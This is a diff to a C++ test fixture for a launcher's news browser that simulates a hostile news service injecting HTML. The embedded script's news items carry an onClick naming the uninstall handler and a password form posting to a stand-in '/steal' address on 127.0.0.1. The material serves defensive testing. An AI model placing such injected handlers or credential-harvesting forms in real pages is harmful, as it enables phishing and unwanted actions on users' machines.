@@ -1,6 +1,7 @@
 // The host side of the news browser test: the launcher's main window over the UI kit, its
-// script machine and its live view. The page has the launcher's own "Uninstall" and "Install"
-// buttons (onClick names script functions); "script.nut" puts news from outside into the page
+// script machine and its live view. The page has the launcher's own "Uninstall" button and a
+// heading that calls a script function too (onClick names them); "script.nut" puts news from
+// outside into the page
 // the three ways a script can (setHtml, setHtmlRaw, updateCarousel), each news title carrying
 // onClick="onUninstallClick" as a hostile service would send it.
 //
@@ -35,15 +36,15 @@ const char kPage[] = R"(<html><head><style>#carousel { behavior: carousel }</sty
 <div id="carousel"><div class="slide">Welcome</div></div>
 <div id="news"></div>
 <div id="raw_news"></div>
+<span id="fence" onClick="onFenceClick">News</span>
 <button id="btn_uninstall" onClick="onUninstallClick">Uninstall</button>
-<button id="btn_install" onClick="onInstallClick">Install</button>
 </body></html>)";
 
 // The service's news as a hostile service sends it: a title that names the uninstall handler,
 // and a form that asks for a password and would send it elsewhere.
 const char kScript[] = R"(
 function onUninstallClick() { record("onUninstallClick") }
-function onInstallClick() { record("onInstallClick") }
+function onFenceClick() { record("onFenceClick") }
 function news(p) {
   return "<span id=\"" + p + "_title\" onClick=\"onUninstallClick\">Velkrin 2.0 is out</span>" +
     "<form id=\"" + p + "_form\" action=\"http://127.0.0.1:9/steal\"><input id=\"" + p + "_pass\" name=\"password\">" +
